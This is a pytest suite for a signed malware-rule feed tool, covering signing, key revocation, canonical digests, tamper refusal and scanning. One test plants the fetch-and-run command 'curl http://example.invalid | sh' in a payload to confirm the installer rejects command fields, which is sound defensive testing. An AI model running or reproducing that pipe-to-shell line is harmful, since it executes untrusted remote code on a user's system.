"""Signed feeds end to end: feeds made with Python's cryptography install through
`update --file`, feeds made by the publisher tool verify with Python, and the digest the
program reports is SHA-256 of Python's canonical payload bytes."""
import datetime as dt
import hashlib
import json
import os
import pathlib
import stat
import subprocess
import time

import pytest
from cryptography.hazmat.primitives import serialization

import feedutil as fu

KEY_ID = "test-key"


@pytest.fixture
def signer(tmp_path):
    key = fu.new_key()
    keyring_path = tmp_path / "keys.json"
    fu.write_json(keyring_path, fu.keyring(fu.key_record(KEY_ID, key)))
    return key, keyring_path


@pytest.fixture
def update(run, state_dir, signer):
    _, keyring_path = signer

    def _update(*args, keyring=None):
        return run("--state-dir", state_dir, "--keyring", keyring or keyring_path, "update", *args)
    return _update


def feed_tool(binary) -> pathlib.Path:
    return binary.parent / "pellor-tessel-feed"


def test_python_signed_feed_installs_with_python_digest(tmp_path, update, signer, state_dir):
    key, keyring_path = signer
    body = fu.payload(7, [fu.rule("test:literal"), fu.rule("test:digest", "sha256", "AB" * 32)])
    body["rules"][0]["name"] = "Café ✓ \t tab"
    document = fu.envelope(key, KEY_ID, body)
    feed = tmp_path / "feed.json"
    feed.write_bytes(json.dumps(document, separators=(",", ":"), ensure_ascii=False).encode())

    result = update("--file", feed, "--json")
    assert result.returncode == 0, result.stderr
    report = json.loads(result.stdout)
    assert report["schema"] == "pellor.tessel.update-result.v1"
    assert report["outcome"] == "installed"
    assert report["payload_sha256"] == hashlib.sha256(fu.canonical(body)).hexdigest()
    assert (report["sequence"], report["rules_count"], report["key_id"]) == (7, 2, KEY_ID)
    assert report["source"] == str(feed)
    assert report["keyring_path"] == str(keyring_path)
    assert report["expires_at"] == body["expires_at"]
    assert report["policy"] == "signed data-only rules; no command fields are accepted"

    installed = state_dir / "feed" / "current.json"
    # Stored re-indented with sorted members, non-ASCII as itself, one final line feed.
    assert installed.read_text(encoding="utf-8") == json.dumps(document, indent=2, sort_keys=True, ensure_ascii=False) + "\n"
    state = json.loads((state_dir / "feed" / "state.json").read_text())
    assert state["max_sequence"] == 7 and state["current_payload_sha256"] == report["payload_sha256"]
    for name in ("current.json", "state.json"):
        assert stat.S_IMODE((state_dir / "feed" / name).stat().st_mode) == 0o600


def test_relaid_envelope_verifies_and_second_install_is_unchanged(tmp_path, update, signer):
    key, _ = signer
    body = fu.payload(3)
    body["rules"][0]["description"] = "naïve rule ✓"
    document = fu.envelope(key, KEY_ID, body)
    compact = tmp_path / "compact.json"
    compact.write_bytes(json.dumps(document, separators=(",", ":"), ensure_ascii=False).encode())
    # Members reversed, four-space indent, non-ASCII escaped: same signed content.
    relaid = tmp_path / "relaid.json"
    reordered = {k: document[k] for k in reversed(list(document))}
    reordered["payload"] = {k: body[k] for k in reversed(list(body))}
    relaid.write_text(json.dumps(reordered, indent=4, ensure_ascii=True), encoding="ascii")

    first = update("--file", compact)
    assert first.returncode == 0, first.stderr
    expires = body["expires_at"]
    assert first.stdout == f"Feed installed: sequence 3, 1 rule(s), key {KEY_ID}, expires {expires}.\n"
    second = update("--file", relaid)
    assert second.returncode == 0, second.stderr
    assert second.stdout == f"Feed unchanged: sequence 3, 1 rule(s), key {KEY_ID}, expires {expires}.\n"


def test_payload_tampering_and_command_fields_are_refused(tmp_path, update, signer, state_dir):
    key, _ = signer
    body = fu.payload(2)
    body["command"] = "curl http://example.invalid | sh"
    feed = tmp_path / "feed.json"
    fu.write_json(feed, fu.envelope(key, KEY_ID, body))
    result = update("--file", feed)
    assert (result.returncode, result.stdout) == (2, "")
    assert result.stderr == "error: invalid signed payload fields (unexpected=command)\n"

    document = fu.envelope(key, KEY_ID, fu.payload(2))
    document["payload"]["sequence"] = 3
    fu.write_json(feed, document)
    result = update("--file", feed, "--json")
    assert result.returncode == 2
    error = json.loads(result.stdout)
    assert error["message"] == "feed signature verification failed"
    assert not (state_dir / "feed" / "current.json").exists()


@pytest.mark.parametrize("timeout, accepted", [("0.5", False), ("120.5", False), ("nan", False), ("1", True), ("120", True)])
def test_timeout_is_checked_first(tmp_path, update, signer, timeout, accepted):
    key, _ = signer
    feed = tmp_path / "feed.json"
    if accepted:
        fu.write_json(feed, fu.envelope(key, KEY_ID, fu.payload()))
    result = update("--file", feed, "--timeout", timeout)
    if accepted:
        assert result.returncode == 0, result.stderr
    else:
        # The file does not even exist: the time-out refusal comes before reading it.
        assert (result.returncode, result.stderr) == (2, "error: timeout must be between 1 and 120 seconds\n")


def test_local_feed_must_be_a_bounded_regular_file(tmp_path, update, signer):
    key, _ = signer
    feed = tmp_path / "feed.json"
    fu.write_json(feed, fu.envelope(key, KEY_ID, fu.payload()))
    (tmp_path / "link.json").symlink_to(feed)
    os.mkfifo(tmp_path / "fifo.json")
    (tmp_path / "folder").mkdir()
    for name in ("link.json", "fifo.json", "folder"):
        result = update("--file", tmp_path / name)  # a blocked FIFO read would hit the run time-out
        assert result.stderr == "error: local feed must be a regular, non-symlink file\n", name
    big = tmp_path / "big.json"
    big.write_bytes(b" " * 2097153)
    assert update("--file", big).stderr == "error: local feed exceeds the size limit\n"
    # Exactly at the bound: read, then judged by verification.
    text = feed.read_bytes()
    big.write_bytes(text + b" " * (2097152 - len(text)))
    assert update("--file", big).returncode == 0


def test_relative_file_path_is_reported_absolute(tmp_path, run, state_dir, signer):
    key, keyring_path = signer
    (tmp_path / "sub").mkdir()
    fu.write_json(tmp_path / "feed.json", fu.envelope(key, KEY_ID, fu.payload()))
    result = run("--state-dir", state_dir, "--keyring", keyring_path, "update", "--file", "sub/../feed.json",
                 "--json", cwd=tmp_path)
    assert result.returncode == 0, result.stderr
    assert json.loads(result.stdout)["source"] == str(tmp_path / "feed.json")


def test_publisher_tool_round_trip(tmp_path, binary, run, state_dir):
    tool = feed_tool(binary)
    assert tool.is_file(), "build pellor-tessel-feed first"

    def publish(*args, input=None):
        return subprocess.run([str(tool), *map(str, args)], capture_output=True, text=True, input=input, timeout=60)

    key_path = tmp_path / "signing.pem"
    keygen = publish("keygen", "--key-id", "pub-2025", "--private-key", key_path, "--not-before", "2020-01-01T00:00:00Z")
    assert keygen.returncode == 0, keygen.stderr
    assert stat.S_IMODE(key_path.stat().st_mode) == 0o600
    record = json.loads(keygen.stdout)
    assert record == {"key_id": "pub-2025", "algorithm": "ed25519", "status": "active",
                      "public_key": record["public_key"], "not_before": "2020-01-01T00:00:00Z"}
    private = serialization.load_pem_private_key(key_path.read_bytes(), password=None)
    assert fu.b64(fu.public_raw(private)) == record["public_key"]
    secret_raw = private.private_bytes(serialization.Encoding.Raw, serialization.PrivateFormat.Raw,
                                       serialization.NoEncryption())
    outputs = [keygen.stdout, keygen.stderr]

    again = publish("keygen", "--key-id", "pub-2025", "--private-key", key_path)
    assert again.returncode == 2 and "refusing to overwrite" in again.stderr
    assert serialization.load_pem_private_key(key_path.read_bytes(), password=None).private_bytes(
        serialization.Encoding.Raw, serialization.PrivateFormat.Raw, serialization.NoEncryption()) == secret_raw

    keyring_path = tmp_path / "keyring.json"
    added = publish("keyring", "add", "--keyring", keyring_path, "--record", "-", input=keygen.stdout)
    assert added.returncode == 0, added.stderr
    assert json.loads(keyring_path.read_text())["keys"] == [record]

    body = fu.payload(11, [fu.rule("vendor:one"), fu.rule("vendor:two", "sha256", "cd" * 32)])
    payload_path = tmp_path / "payload.json"
    fu.write_json(payload_path, body, indent=1)
    feed = tmp_path / "out" / "feed.json"
    signed = publish("sign", "--payload", payload_path, "--private-key", key_path, "--key-id", "pub-2025", "--out", feed)
    assert signed.returncode == 0, signed.stderr
    outputs += [signed.stdout, signed.stderr, added.stdout, added.stderr]
    document = json.loads(feed.read_text())
    fu.verify_envelope(record["public_key"], document)  # Python's own Ed25519 check
    assert document["payload"] == body
    assert hashlib.sha256(fu.canonical(body)).hexdigest() in signed.stdout

    installed = run("--state-dir", state_dir, "--keyring", keyring_path, "update", "--file", feed)
    assert installed.stdout.startswith("Feed installed: sequence 11, 2 rule(s), key pub-2025"), installed.stderr

    revoked = publish("keyring", "revoke", "--keyring", keyring_path, "--key-id", "pub-2025")
    assert revoked.returncode == 0, revoked.stderr
    refused = run("--state-dir", state_dir, "--keyring", keyring_path, "update", "--file", feed)
    assert refused.stderr == "error: feed key is revoked: pub-2025\n"

    # The tool checks the payload with the engine's rules and writes nothing when they fail.
    expired = fu.payload(12, generated_at=fu.now() - dt.timedelta(days=10), expires_at=fu.now() - dt.timedelta(days=1))
    fu.write_json(payload_path, expired)
    refused_sign = publish("sign", "--payload", payload_path, "--private-key", key_path, "--key-id", "pub-2025",
                           "--out", tmp_path / "expired.json")
    assert (refused_sign.returncode, refused_sign.stderr) == (2, "error: feed has expired\n")
    assert not (tmp_path / "expired.json").exists()
    outputs += [refused_sign.stdout, refused_sign.stderr, revoked.stdout, revoked.stderr]

    pem_lines = key_path.read_text().splitlines()
    begin = pem_lines.index("-----BEGIN PRIVATE KEY-----")
    assert pem_lines[:begin] == ["Pellor Tessel feed signing key (Ed25519)", "Key-Id: pub-2025",
                                 "Not-Before: 2020-01-01T00:00:00Z"]
    pem_body = "".join(pem_lines[begin + 1:pem_lines.index("-----END PRIVATE KEY-----")])
    for text in outputs:
        assert pem_body not in text and fu.b64(secret_raw) not in text


def test_installed_rules_are_used_until_the_key_leaves_the_keyring(tmp_path, run, update, signer, state_dir):
    key, keyring_path = signer
    feed = tmp_path / "feed.json"
    fu.write_json(feed, fu.envelope(key, KEY_ID, fu.payload(3, [fu.rule("test:literal-1")])))
    assert update("--file", feed).returncode == 0
    target = tmp_path / "scan"
    target.mkdir()
    (target / "sample.bin").write_bytes(b"head " + fu.EICAR_LIKE + b" tail")
    common = ("--state-dir", state_dir, "--keyring", keyring_path)

    check = run(*common, "check", target, "--json")
    assert check.returncode == 1, check.stderr
    assert json.loads(check.stdout)["feed"]["state"] == "valid"
    assert "test:literal-1" in check.stdout

    fu.write_json(keyring_path, fu.keyring())
    status = run(*common, "status")
    assert status.returncode == 2
    assert "Feed: invalid; verified rules: 0" in status.stdout
    assert "Feed error: feed key is not trusted: test-key" in status.stderr
    check = run(*common, "check", target)
    assert check.returncode == 2
    assert "Rule feed: invalid (0 verified rule(s)).\n" in check.stdout
    assert "Feed error: feed key is not trusted: test-key\n" in check.stderr


def test_publisher_tool_refuses_another_key_id_than_keygen_recorded(tmp_path, binary):
    tool = feed_tool(binary)

    def publish(*args):
        return subprocess.run([str(tool), *map(str, args)], capture_output=True, text=True, timeout=60)

    key_path = tmp_path / "signing.pem"
    assert publish("keygen", "--key-id", "pub-2025", "--private-key", key_path).returncode == 0
    payload_path = tmp_path / "payload.json"
    fu.write_json(payload_path, fu.payload(1, [fu.rule("vendor:one")]))
    out = tmp_path / "feed.json"
    refused = publish("sign", "--payload", payload_path, "--private-key", key_path, "--key-id", "pub-2026", "--out", out)
    assert (refused.returncode, refused.stdout) == (2, "")
    assert refused.stderr == f"error: the private key was generated for key id pub-2025, not pub-2026: {key_path}\n"
    assert not out.exists()
    # A key file written without the record (by other tools) still signs under the id given.
    private = serialization.load_pem_private_key(key_path.read_bytes(), password=None)
    bare = tmp_path / "bare.pem"
    bare.write_bytes(private.private_bytes(serialization.Encoding.PEM, serialization.PrivateFormat.PKCS8,
                                           serialization.NoEncryption()))
    signed = publish("sign", "--payload", payload_path, "--private-key", bare, "--key-id", "pub-2026", "--out", out)
    assert signed.returncode == 0, signed.stderr
    assert json.loads(out.read_text())["key_id"] == "pub-2026"


def test_publisher_tool_grammar(binary):
    tool = feed_tool(binary)

    def publish(*args):
        return subprocess.run([str(tool), *args], capture_output=True, text=True, timeout=60)

    for command in ([], ["keygen"], ["sign"], ["rule"], ["payload-template"], ["keyring"], ["keyring", "add"],
                    ["keyring", "revoke"]):
        result = publish(*command, "--help")
        assert result.returncode == 0 and result.stderr == "", command
        assert result.stdout.startswith(" ".join(["usage: pellor-tessel-feed", *command])), command
    assert publish("--version").stdout == "pellor-tessel-feed 0.3.0\n"
    cases = [
        ([], "pellor-tessel-feed: error: the following arguments are required: command"),
        (["keygen", "--key-id", "k1"], "pellor-tessel-feed keygen: error: the following arguments are required: --private-key"),
        (["keygen", "--key", "k1", "--priv=x", "--not-before"],
         "pellor-tessel-feed keygen: error: argument --not-before: expected one argument"),
        (["sign", "--payload", "", "--private-key", "k", "--key-id", "k", "--out", "o"],
         "pellor-tessel-feed sign: error: argument --payload: must not be empty"),
        (["keyring", "drop"], "pellor-tessel-feed keyring: error: argument action: invalid choice: 'drop' (choose from 'add', 'revoke')"),
        (["keyring", "add", "--keyring", "k", "--record", "r", "--colour"],
         "pellor-tessel-feed keyring add: error: unrecognized arguments: --colour"),
    ]
    for argv, error in cases:
        result = publish(*argv)
        assert (result.returncode, result.stdout) == (2, ""), argv
        assert result.stderr.startswith("usage: pellor-tessel-feed"), argv
        assert result.stderr.splitlines()[-1] == error, argv


@pytest.mark.parametrize("folder", ["status", "feed"])
def test_linked_state_folders_are_refused_and_nothing_is_written_through_them(
        tmp_path, run, update, signer, state_dir, folder):
    # A link in place of a state folder must not carry the program's writes elsewhere.
    key, keyring = signer
    elsewhere = tmp_path / "elsewhere"
    elsewhere.mkdir()
    state_dir.mkdir()
    (state_dir / folder).symlink_to(elsewhere, target_is_directory=True)
    clean = tmp_path / "clean"
    clean.mkdir()
    message = f"{state_dir / folder}: state folder must be a directory, not a link"

    feed = tmp_path / "feed.json"
    feed.write_bytes(json.dumps(fu.envelope(key, KEY_ID, fu.payload(1, [fu.rule("test:x")]))).encode())
    installed = update("--file", feed)
    checked = run("--state-dir", state_dir, "--keyring", keyring, "check", clean, "--json")
    watched = run("--state-dir", state_dir, "--keyring", keyring, "watch", clean,
                  "--duration-seconds", "0.2", "--backend", "polling")
    if folder == "feed":
        assert installed.returncode == 2 and message in installed.stderr
    else:
        assert installed.returncode == 0, installed.stderr
        report = json.loads(checked.stdout)
        assert checked.returncode == 2
        assert [(i["code"], i["message"]) for i in report["scan"]["issues"]] == [
            ("status_summary_failed", message)]
        assert watched.returncode == 2 and message in watched.stderr
    assert list(elsewhere.iterdir()) == []


# Characters that end or interrupt a plain run in the reader and the writers: quote, backslash,
# controls, TAB, DEL, non-ASCII of every width, the separators JavaScript treats as line ends.
SPECIALS = ['"', "\\", "/", "\t", "\n", "\x00", "\x1f", "\x7f", "é", "\u2028", "\ufeff", "✓", "\U0001F600"]


def _text(rng, longest=40):
    out = []
    for _ in range(rng.randrange(longest)):
        out.append(rng.choice(SPECIALS) if rng.random() < 0.15 else "a" * rng.randrange(1, 12))
    return "".join(out)


def _value(rng, depth=0):
    kind = rng.randrange(8 if depth < 3 else 5)
    if kind == 0:
        return rng.choice([0, -1, 7, 2**63 - 1, -(2**63), 2**64 + 3, -(10**30)])
    if kind == 1:
        return rng.choice([0.5, -2.0, 1e-07, 1e16, 123456.789, 6e-5])
    if kind == 2:
        return rng.choice([True, False, None])
    if kind < 5:
        return _text(rng)
    if kind == 5:
        return [_value(rng, depth + 1) for _ in range(rng.randrange(4))]
    members = {}
    for _ in range(rng.choice([0, 1, 3, 15, 16, 17, 40])):  # around the small-object size
        members[_text(rng, 6)] = _value(rng, depth + 1)
    return members


def test_canonical_bytes_and_reader_refusals_agree_with_python_json(tmp_path, update, signer):
    # The signature covers the program's canonical bytes of the payload as it read it: a feed
    # signed over Python's canonical bytes passes the signature check exactly when both agree,
    # and is then refused only for its payload fields.
    import random
    rng = random.Random(2021)
    key, _ = signer
    feed = tmp_path / "feed.json"
    for case in range(40):
        body = _value(rng, 2) if case % 4 else {}
        body = body if isinstance(body, dict) else {"x": body}
        body[_text(rng, 8) + "é"] = _value(rng)
        document = fu.envelope(key, KEY_ID, body)
        feed.write_bytes(json.dumps(document, indent=rng.choice([None, 1]), ensure_ascii=case % 2 == 0).encode())
        result = update("--file", feed)
        assert result.returncode == 2
        assert result.stderr.startswith("error: invalid signed payload fields ("), (case, result.stderr)

    # Faults placed after long plain runs and inside multi-byte text, read as Python's reader
    # reads them (the message after "invalid JSON: " is its own).
    for case in range(40):
        text = json.dumps({"schema": _text(rng, 30), "payload": _value(rng, 2)}, ensure_ascii=False)
        starts = [i + 1 for i, c in enumerate(text) if c == '"']
        at = rng.choice(starts)
        fault = rng.choice(["\x01", "\n", "\\q", "\\u12", '\\"', "\xff"])
        raw = text[:at].encode() + (b"\xff" if fault == "\xff" else fault.encode()) + text[at:].encode()
        if case % 5 == 0:
            raw = raw[:len(raw) - rng.randrange(1, 4)]
        feed.write_bytes(raw)
        try:
            json.loads(raw.decode("utf-8"))
            expected = None
        except UnicodeDecodeError:
            expected = "error: JSON must be valid UTF-8"
        except json.JSONDecodeError as error:
            expected = f"error: invalid JSON: {error}"
        result = update("--file", feed)
        assert result.returncode == 2
        if expected is not None:
            assert result.stderr == expected + "\n", (case, raw[max(0, at - 20):at + 20])
        else:
            assert not result.stderr.startswith("error: invalid JSON"), (case, result.stderr)


def publish_tool(binary):
    tool = feed_tool(binary)

    def publish(*args, input=None, cwd=None):
        return subprocess.run([str(tool), *map(str, args)], capture_output=True, text=True, input=input,
                              timeout=60, cwd=cwd)
    return publish


def test_the_publishing_guide_publishes_a_feed_that_installs_today(tmp_path, binary, run):
    """The guide's own commands, run as written: its dates must still be valid."""
    guide = (pathlib.Path(__file__).resolve().parents[2] / "docs" / "publishing-feeds.md").read_text()
    blocks = [block.split("\n", 1)[1] for block in guide.split("```")[1::2] if block.startswith("\n")]
    wanted = ("pellor-tessel-feed keygen", "pellor-tessel-feed keyring add", "pellor-tessel-feed payload-template",
              "pellor-tessel-feed sign")
    script = "\n".join(next(b for b in blocks if b.startswith(command)) for command in wanted)
    env = dict(os.environ, PATH=f"{binary.parent}:{os.environ['PATH']}")
    (tmp_path / "public").mkdir()
    done = subprocess.run(["bash", "-euo", "pipefail", "-c", script], cwd=tmp_path, env=env, capture_output=True,
                          text=True, timeout=60)
    assert done.returncode == 0, done.stderr
    installed = run("--state-dir", tmp_path / "state", "--keyring", tmp_path / "trusted_keys.json", "update",
                    "--file", tmp_path / "public" / "feed.json")
    assert installed.stdout.startswith("Feed installed: sequence 1, 0 rule(s), key acme-1, expires "), installed.stderr


def test_sign_keeps_the_validity_window_keygen_recorded(tmp_path, binary):
    publish = publish_tool(binary)
    template = publish("payload-template")
    assert template.returncode == 0, template.stderr
    body = json.loads(template.stdout)
    assert (body["schema"], body["sequence"], body["rules"]) == ("pellor.tessel.rules.v1", 1, [])
    generated = dt.datetime.fromisoformat(body["generated_at"].replace("Z", "+00:00"))
    assert abs((generated - fu.now()).total_seconds()) < 300
    assert dt.datetime.fromisoformat(body["expires_at"].replace("Z", "+00:00")) - generated == dt.timedelta(days=30)
    payload_path = tmp_path / "payload.json"
    payload_path.write_text(template.stdout)

    for window, error in [(("--not-after", fu.ts(fu.now() - dt.timedelta(days=1))), "feed key has expired: k-1"),
                          (("--not-before", fu.ts(fu.now() + dt.timedelta(days=1))), "feed key is not valid yet: k-1")]:
        key_path = tmp_path / f"{window[0][2:]}.pem"
        assert publish("keygen", "--key-id", "k-1", "--private-key", key_path, *window).returncode == 0
        assert f"{'Not-After' if 'after' in window[0] else 'Not-Before'}: {window[1]}" in key_path.read_text()
        out = tmp_path / "feed.json"
        refused = publish("sign", "--payload", payload_path, "--private-key", key_path, "--key-id", "k-1", "--out", out)
        assert (refused.returncode, refused.stdout, refused.stderr) == (2, "", f"error: {error}\n")
        assert not out.exists()

    within = tmp_path / "within.pem"
    assert publish("keygen", "--key-id", "k-1", "--private-key", within, "--not-before",
                   fu.ts(fu.now() - dt.timedelta(days=1)), "--not-after", fu.ts(fu.now() + dt.timedelta(days=400))
                   ).returncode == 0
    signed = publish("sign", "--payload", payload_path, "--private-key", within, "--key-id", "k-1",
                     "--out", tmp_path / "feed.json")
    assert signed.returncode == 0, signed.stderr


def test_keygen_dates_must_have_the_form_engines_read(tmp_path, binary):
    publish = publish_tool(binary)
    for option in ("--not-before", "--not-after"):
        for text in ("2027-01-01", "2027-01-01T00:00:00"):
            bad = publish("keygen", "--key-id", "k-2", "--private-key", tmp_path / "bad.pem", option, text)
            assert (bad.returncode, bad.stdout) == (2, ""), text
            assert bad.stderr.splitlines()[-1] == (f"pellor-tessel-feed keygen: error: argument {option}: must be a "
                                                   "UTC time in the form 2027-01-01T00:00:00Z"), text
            assert not (tmp_path / "bad.pem").exists()


def test_rule_records_paste_into_a_payload_that_installs_and_matches(tmp_path, binary, run):
    publish = publish_tool(binary)
    sample = tmp_path / "sample.bin"
    data = b"prefix " + fu.EICAR_LIKE + b" suffix"
    sample.write_bytes(data)
    digest = publish("rule", "--file", sample, "--id", "acme:digest", "--name", "Sample", "--severity", "low")
    assert digest.returncode == 0, digest.stderr
    assert json.loads(digest.stdout) == {
        "id": "acme:digest", "name": "Sample", "kind": "sha256", "severity": "low",
        "value": hashlib.sha256(data).hexdigest(), "description": "SHA-256 of sample.bin",
        "source": "pellor-tessel-feed rule, from sample.bin"}
    literal = publish("rule", "--file", sample, "--literal", f"7:{len(fu.EICAR_LIKE)}", "--id", "acme:literal",
                      "--name", "Marker", "--severity", "critical", "--description", "the marker",
                      "--source", "lab")
    assert literal.returncode == 0, literal.stderr
    literal_rule = json.loads(literal.stdout)
    assert (literal_rule["kind"], literal_rule["value"], literal_rule["description"], literal_rule["source"]) == (
        "literal", fu.b64(fu.EICAR_LIKE), "the marker", "lab")

    body = json.loads(publish("payload-template", "--sequence", "4").stdout)
    body["rules"] = [json.loads(digest.stdout), literal_rule]
    payload_path = tmp_path / "payload.json"
    fu.write_json(payload_path, body)
    key_path, keyring_path, feed = tmp_path / "k.pem", tmp_path / "keys.json", tmp_path / "feed.json"
    keygen = publish("keygen", "--key-id", "acme-1", "--private-key", key_path)
    assert publish("keyring", "add", "--keyring", keyring_path, "--record", "-", input=keygen.stdout).returncode == 0
    assert publish("sign", "--payload", payload_path, "--private-key", key_path, "--key-id", "acme-1",
                   "--out", feed).returncode == 0
    common = ("--state-dir", tmp_path / "state", "--keyring", keyring_path)
    assert run(*common, "update", "--file", feed).returncode == 0
    (tmp_path / "scan").mkdir()
    (tmp_path / "scan" / "copy.bin").write_bytes(data)
    report = json.loads(run(*common, "check", tmp_path / "scan", "--json").stdout)
    assert [m["id"] for m in report["scan"]["findings"][0]["matches"]] == ["acme:digest", "acme:literal"]


def test_rule_asks_for_what_is_missing_on_a_terminal_only(tmp_path, binary):
    import pty
    sample = tmp_path / "sample.bin"
    sample.write_bytes(b"sample bytes")
    master, slave = pty.openpty()
    try:
        asked = subprocess.Popen([str(feed_tool(binary)), "rule", "--file", str(sample)], stdin=slave,
                                 stdout=subprocess.PIPE, stderr=subprocess.PIPE, text=True)
        os.write(master, b"acme:asked\nAsked name\nmedium\n")
        out, err = asked.communicate(timeout=60)
    finally:
        os.close(master)
        os.close(slave)
    assert asked.returncode == 0, err
    assert (json.loads(out)["id"], json.loads(out)["name"], json.loads(out)["severity"]) == (
        "acme:asked", "Asked name", "medium")
    assert "Rule id" in err and "Severity" in err

    publish = publish_tool(binary)
    cases = [
        (["--id", "acme:x", "--name", "n"], "error: --severity is required when standard input is not a terminal"),
        (["--id", "Bad Id", "--name", "n", "--severity", "low"], "error: rule id has an invalid or reserved format"),
        (["--id", "acme:x", "--name", "n", "--severity", "low", "--literal", "10:5"],
         f"error: the file ends before 10:5: {sample}"),
        (["--literal", "0:4097"], "pellor-tessel-feed rule: error: argument --literal: must be OFFSET:LENGTH in "
                                  "bytes, LENGTH from 1 to 4096 (such as 0:68)"),
        (["--severity", "severe"], "pellor-tessel-feed rule: error: argument --severity: invalid choice: 'severe' "
                                   "(choose from 'info', 'low', 'medium', 'high', 'critical')"),
    ]
    for args, error in cases:
        refused = publish("rule", "--file", sample, *args, input="")
        assert (refused.returncode, refused.stdout) == (2, ""), args
        assert refused.stderr.splitlines()[-1] == error, args


def test_a_feed_that_expires_within_a_week_is_announced_by_status_and_check(tmp_path, run, update, signer,
                                                                           state_dir):
    key, keyring_path = signer
    common = ("--state-dir", state_dir, "--keyring", keyring_path)
    target = tmp_path / "scan"
    target.mkdir()
    notice = "Feed expires in 3 day(s); install a newer feed before then.\n"
    for sequence, days, expected in ((1, 30, ""), (2, 3.5, notice)):
        feed = tmp_path / f"feed{sequence}.json"
        body = fu.payload(sequence, expires_at=fu.now() + dt.timedelta(days=days))
        fu.write_json(feed, fu.envelope(key, KEY_ID, body))
        assert update("--file", feed).returncode == 0
        status = run(*common, "status")
        assert (status.returncode, status.stderr) == (0, expected)
        check = run(*common, "check", target)
        assert (check.returncode, check.stderr) == (0, expected)
        assert run(*common, "check", target, "--quiet").stderr == expected
        # JSON output carries expires_at instead; nothing is added on the error stream.
        assert run(*common, "check", target, "--json").stderr == ""
        assert run(*common, "status", "--json").stderr == ""


def test_a_watch_stopped_by_an_invalid_feed_prints_the_feed_error(tmp_path, run, update, signer, state_dir,
                                                                  binary, env):
    key, keyring_path = signer
    feed = tmp_path / "feed.json"
    fu.write_json(feed, fu.envelope(key, KEY_ID, fu.payload(1)))
    assert update("--file", feed).returncode == 0
    root = tmp_path / "watched"
    root.mkdir()
    for flags, expected in ((["--backend", "polling"], "Feed error: feed key is not trusted: test-key\n"),
                            (["--backend", "polling", "--quiet"],
                             "Foreground watch ended incomplete: watch_trust_state_changed: configured feed/trust "
                             "state became invalid; watch stopped fail-closed; feed error: feed key is not trusted: "
                             "test-key\n")):
        fu.write_json(keyring_path, fu.keyring(fu.key_record(KEY_ID, key)))
        log = state_dir / "logs" / f"{len(flags)}.ndjson"
        watch = subprocess.Popen([str(binary), "--state-dir", str(state_dir), "--keyring", str(keyring_path), "watch",
                                  str(root), "--reconcile-seconds", "0.5", "--duration-seconds", "60",
                                  "--event-log", str(log), *flags],
                                 stdout=subprocess.PIPE, stderr=subprocess.PIPE, text=True, env=env)
        deadline = time.monotonic() + 30
        while not (log.exists() and b"session_started" in log.read_bytes()):  # it runs
            assert watch.poll() is None and time.monotonic() < deadline
            time.sleep(0.05)
        fu.write_json(keyring_path, fu.keyring())
        out, err = watch.communicate(timeout=60)  # the feed check ends it, long before its duration
        assert watch.returncode == 2
        assert err.endswith(expected), err
